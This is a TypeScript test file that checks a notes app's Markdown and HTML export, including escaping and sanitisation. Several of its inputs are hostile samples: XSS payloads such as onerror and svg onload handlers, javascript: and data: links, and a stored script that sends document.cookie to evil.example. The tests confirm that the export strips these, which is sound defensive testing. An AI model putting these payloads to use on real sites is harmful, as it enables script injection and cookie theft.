// @vitest-environment jsdom
import { describe, expect, it } from "vitest";
import { b64encode, encodeState } from "./blocks/islands";
import type { DataTableState, TaskListState } from "./blocks/model";
import { blockToMarkdown, noteToHtml, noteToMarkdown, notePlainText, tableToMarkdown } from "./exportNote";

const island = (kind: string, state: string) =>
  `<div data-fox-block="${kind}" data-fox-id="x" data-fox-state="${state}" contenteditable="false"></div>`;

const table: DataTableState = {
  id: "tbl_1",
  type: "dataTable",
  columns: [
    { id: "c1", name: "Name", type: "text", format: { kind: "text", decimals: 0, thousands: false } },
    { id: "c2", name: "Amount", type: "number", format: { kind: "number", decimals: 0, thousands: false } },
    { id: "c3", name: "", type: "text", format: { kind: "text", decimals: 0, thousands: false } },
  ],
  rows: [
    { id: "r1", cells: { c1: { input: "Rent | flat" }, c2: { input: "=SUM(B2:B3)" }, c3: { input: "" } } },
    { id: "r2", cells: { c1: { input: "Чай 🍵" }, c2: { input: "12" } } },
  ],
};

const tasks = (title: string, list: [string, boolean][]): TaskListState => ({
  id: "tasks_1",
  type: "taskList",
  title,
  tasks: list.map(([text, done], i) => ({ id: `task_${i}`, text, done })),
  pinned: false,
  compact: false,
});

const md = (body: string, rest: Record<string, string> = {}) => noteToMarkdown({ title: "T", body, ...rest });

describe("noteToMarkdown", () => {
  it.each([
    ["an empty body falls back to the text", { title: "T", body: "", text: "hello" }, "# T\n\nhello\n"],
    ["then to the quote", { title: "T", quote: "q" }, "# T\n\nq\n"],
    ["a note with nothing at all", {}, "# Untitled note\n"],
    [
      "a body that converts to nothing uses the text",
      { title: "T", body: "<p> </p>", text: "t" },
      "# T\n\nt\n",
    ],
  ])("%s", (_, note, out) => {
    expect(noteToMarkdown(note)).toBe(out);
  });

  it.each([
    ["paragraphs are one blank line apart", "<p>a</p><p>b</p><p>c</p>", "a\n\nb\n\nc"],
    [
      "headings and breaks",
      "<h1>H</h1><h2>I</h2><h3>J</h3><div>x<br>y</div>",
      "# H\n\n## I\n\n### J\n\nx\ny",
    ],
    [
      "inline marks; underline and colour export as plain text",
      '<p><b>b</b> <strong>s</strong> <i>i</i> <em>e</em> <s>x</s> <strike>y</strike> <code>c</code> <u>u</u> <span style="color:red">r</span> <font color="#f00">f</font></p>',
      "**b** **s** *i* *e* ~~x~~ ~~y~~ `c` u r f",
    ],
    ["a horizontal rule exports nothing", "<p>a</p><hr><p>b</p>", "a\n\nb"],
    ["a link without an address exports as its text", "<a>text</a>", "text"],
    [
      "a link and an image",
      '<a href="https://e.x">e</a> <img src="data:image/png;base64,AAA" alt="sketch"> <img>',
      "[e](https://e.x) ![sketch](data:image/png;base64,AAA) ![]()",
    ],
    [
      "an ordered list numbers its items",
      "<ol><li>a</li><li><b>b</b></li> <li> c </li></ol>",
      "1. a\n2. **b**\n3. c",
    ],
    ["a bulleted list", "<ul>\n<li>a</li>\n<li>b</li></ul>", "- a\n- b"],
    ["a block quote of two lines", "<blockquote>one<br>two</blockquote>", "> one\n> two"],
    ["a block quote of paragraphs", "<blockquote><p>one</p><p>two</p></blockquote>", "> one\n> two"],
    // note text stays text: only the note's own links are links
    [
      "a link typed as text stays text",
      "<p>[x](javascript:alert(1)) ![i](https://e.x/t.png) &lt;https://e.x&gt;</p>",
      "\\[x\\](javascript:alert(1)) !\\[i\\](https://e.x/t.png) &lt;https://e.x&gt;",
    ],
    [
      "emphasis, code, strike-through and backslashes typed as text stay text",
      "<p>*a* _b_ `c` ~~d~~ e\\*f # g</p>",
      "\\*a\\* \\_b\\_ \\`c\\` \\~\\~d\\~\\~ e\\\\\\*f # g",
    ],
    [
      "a heading, list, quote or rule typed at the start of a line stays text",
      "<p># h</p><p>- l</p><p>+ m</p><p>12. n</p><p>3) o</p><p>&gt; q</p><p>a<br>===</p><p>b<br>---</p>",
      "\\# h\n\n\\- l\n\n\\+ m\n\n12\\. n\n\n3\\) o\n\n&gt; q\n\na\n\\===\n\nb\n\\---",
    ],
    [
      "a code span keeps its text as typed, backticks inside fenced",
      "<p><code>a*b_c\\d</code> <code>x`y</code> <code>`z</code></p>",
      "`a*b_c\\d` ``x`y`` `` `z ``",
    ],
    [
      "brackets and backslashes in an alt text cannot end it",
      '<img alt="a](https://evil.example) \\" src="https://e.x/i.png">',
      "![a\\](https://evil.example) \\\\](https://e.x/i.png)",
    ],
    [
      "a ragged HTML table pads the header",
      "<table><tr><td>a</td><td>b</td></tr><tr><td>1</td><td>2</td><td>3</td></tr></table>",
      "| a | b |   |\n| --- | --- | --- |\n| 1 | 2 | 3 |",
    ],
    [
      "a bar inside an HTML table cell",
      "<table><tr><th>x|y</th></tr><tr><td>a | b</td></tr></table>",
      "| x\\|y |\n| --- |\n| a \\| b |",
    ],
    ["a table without rows exports nothing", "<p>a</p><table></table><p>b</p>", "a\n\nb"],
    ["comments export nothing", "<p>a<!-- hidden -->b</p>", "ab"],
    // a viewer would render these as markup; they were text in the note
    [
      "text that reads as markup stays text",
      "<p>&lt;img src=x onerror=alert(1)&gt; AT&amp;T &amp;lt;</p>",
      "&lt;img src=x onerror=alert(1)&gt; AT&amp;T &amp;lt;",
    ],
    [
      "markup in a code span and a table cell stays text",
      "<code>a&lt;b</code><table><tr><td>&lt;b&gt;|</td></tr></table>",
      "`a&lt;b`\n\n| &lt;b&gt;\\| |\n| --- |",
    ],
    [
      "a URL keeps its & but not a < that would start markup",
      '<a href="https://e.x/?a=1&amp;b=&lt;img src=x onerror=alert(1)&gt;">t</a>',
      "[t](https://e.x/?a=1&b=%3Cimg%20src=x%20onerror=alert%281%29%3E)",
    ],
    [
      "so does an image source; its alt keeps text",
      '<img alt="a<b" src="data:image/svg+xml,<svg onload=alert(1)>">',
      "![a&lt;b](data:image/svg+xml,%3Csvg%20onload=alert%281%29%3E)",
    ],
    // hostile addresses, tables and stored bodies
    [
      "an address holding ) cannot end the link early",
      '<a href="https://a/x) [evil](https://evil">t</a>',
      "[t](https://a/x%29%20[evil]%28https://evil)",
    ],
    [
      "blanks, line breaks, < and backslashes in an address",
      '<a href="https://a/b c\td<e>\\f">t</a>',
      "[t](https://a/b%20c%09d%3Ce%3E%5Cf)",
    ],
    ["a mailto: link stays a link", '<a href="mailto:fox@e.x">mail</a>', "[mail](mailto:fox@e.x)"],
    ["a javascript: link exports as its text", '<a href="javascript:alert(1)">click</a>', "click"],
    ["a data: link exports as its text", '<a href="data:text/html,<script>alert(1)</script>">d</a>', "d"],
    ["a relative link exports as its text", '<a href="/etc/passwd">p</a>', "p"],
    [
      "a stored script and its handlers never reach the export",
      '<p>a</p><script>fetch("https://evil.example")</script><img src="https://e.x/i.png" onerror="alert(1)"><style>p{}</style><p>b</p>',
      "a\n\n![](https://e.x/i.png)\n\nb",
    ],
    ["a javascript: image source is dropped", '<img alt="x" src="javascript:alert(1)">', "![x]()"],
    [
      "bars and line breaks stay inside an HTML table cell",
      "<table><tr><th>a|b</th></tr><tr><td>one<br>two</td></tr><tr><td>x\\|y</td></tr></table>",
      "| a\\|b |\n| --- |\n| one<br>two |\n| x\\\\\\|y |",
    ],
  ])("%s", (_, body, out) => {
    expect(md(body)).toBe(`# T\n\n${out}\n`);
  });

  it("bars and line breaks in a data table's column names and cells stay in their cell", () => {
    const t: DataTableState = {
      ...table,
      columns: [
        { ...table.columns[0], name: "In | out" },
        { ...table.columns[1], name: "two\nlines" },
      ],
      rows: [{ id: "r1", cells: { c1: { input: "a|b\\|c" }, c2: { input: "x\r\ny" } } }],
    };
    expect(md(island("dataTable", encodeState(t)))).toBe(
      "# T\n\n| In \\| out | two<br>lines |\n| --- | --- |\n| a\\|b\\\\\\|c | x<br>y |\n",
    );
  });

  it("never leaves three newlines in a row", () => {
    const out = md("<p>a</p><p></p><div><br><br><br></div><p>b</p><ul></ul><span></span>");
    expect(out).not.toMatch(/\n\n\n/);
    expect(out).toBe("# T\n\na\n\nb\n");
  });

  it("a data-table island exports what was typed, formulas as their text", () => {
    expect(md(island("dataTable", encodeState(table)))).toBe(
      "# T\n\n| Name | Amount |   |\n| --- | --- | --- |\n| Rent \\| flat | =SUM(B2:B3) |  |\n| Чай 🍵 | 12 |  |\n",
    );
  });

  it("a task list exports as a checklist under its bold title", () => {
    const state = tasks("Groceries", [
      ["milk", false],
      ["eggs", true],
    ]);
    expect(md(`<p>before</p>${island("taskList", encodeState(state))}<p>after</p>`)).toBe(
      "# T\n\nbefore\n\n**Groceries**\n- [ ] milk\n- [x] eggs\n\nafter\n",
    );
  });

  it.each([
    ["a task list without title or tasks", island("taskList", encodeState(tasks("", [])))],
    [
      "a timeline",
      island(
        "timeline",
        encodeState({ id: "tl", type: "timeline", points: [], color: "#e8833a", showValues: true }),
      ),
    ],
    [
      "a progress ring without a label",
      island("progressRing", b64encode('{"id":"r","type":"progressRing","label":""}')),
    ],
    ["an island whose state is not Base64", island("dataTable", "%%%")],
    ["an island whose state is not JSON", island("taskList", b64encode("{nope"))],
    ["an island whose state is a number", island("taskList", b64encode("42"))],
    ["a table island without columns", island("dataTable", b64encode('{"type":"dataTable","rows":[1,2]}'))],
    ["an island without a state", '<div data-fox-block="taskList"></div>'],
  ])("%s exports nothing", (_, body) => {
    expect(md(`<p>a</p>${body}<p>b</p>`)).toBe("# T\n\na\n\nb\n");
  });

  it("titles, fallback texts and block texts that read as markup stay text", () => {
    const hostile = "<img src=x onerror=alert(1)>";
    expect(noteToMarkdown({ title: "<b>T</b> & co", text: hostile })).toBe(
      "# &lt;b&gt;T&lt;/b&gt; &amp; co\n\n&lt;img src=x onerror=alert(1)&gt;\n",
    );
    const t: DataTableState = {
      ...table,
      columns: [{ ...table.columns[0], name: hostile }],
      rows: [{ id: "r1", cells: { c1: { input: "=A2<B2" } } }],
    };
    const label = b64encode(JSON.stringify({ id: "b", type: "progressBar", label: hostile }));
    const out = md(
      island("dataTable", encodeState(t)) +
        island("taskList", encodeState(tasks(hostile, [[hostile, true]]))) +
        island("progressBar", label),
    );
    expect(out).not.toContain("<");
    expect(out).toContain("| &lt;img src=x onerror=alert(1)&gt; |\n| --- |\n| =A2&lt;B2 |");
    expect(out).toContain("**&lt;img src=x onerror=alert(1)&gt;**\n- [x] &lt;img src=x onerror=alert(1)&gt;");
  });

  it("a progress widget exports its label in italics", () => {
    expect(md(island("progressBar", b64encode('{"id":"b","type":"progressBar","label":"Savings 💰"}')))).toBe(
      "# T\n\n_Savings 💰_\n",
    );
  });

  it("malformed tables and task lists never throw", () => {
    expect(
      tableToMarkdown({
        columns: [null, { id: 5, name: 7 }],
        rows: [null, { cells: { undefined: 3 } }, { cells: null }],
      }),
    ).toBe("|   |   |\n| --- | --- |\n|  |  |\n|  |  |\n|  |  |");
    const el = document.createElement("div");
    el.setAttribute("data-fox-block", "taskList");
    el.setAttribute(
      "data-fox-state",
      b64encode('{"title":3,"tasks":[null,{"text":["x"],"done":"yes"},{"text":"ok","done":true}]}'),
    );
    expect(blockToMarkdown(el)).toBe("- [ ] \n- [x] ok");
  });
});

describe("HTML export and plain text", () => {
  it("the HTML export of a body holding a script carries no script and no handler", () => {
    const html = noteToHtml({
      title: "<Report> & co",
      body: `<p>Hi</p><script>fetch("https://evil.example/?c="+document.cookie)</script><img src="https://e.x/a.png" onerror="alert(1)"><a href="javascript:alert(2)">x</a>`,
    });
    expect(html).toBe(
      `<!doctype html>\n<meta charset="utf-8">\n<title>&lt;Report&gt; &amp; co</title>\n<h1>&lt;Report&gt; &amp; co</h1>\n<p>Hi</p><img src="https://e.x/a.png"><a>x</a>\n`,
    );
  });

  it("Copy of a body holding only an island takes the quote, text or title", () => {
    const body = island("taskList", encodeState(tasks("Groceries", [["milk", false]])));
    expect(notePlainText({ body, quote: "", text: "", title: "Title" })).toBe("Title");
    expect(notePlainText({ body, quote: "Q", text: "X", title: "Title" })).toBe("Q");
  });
});
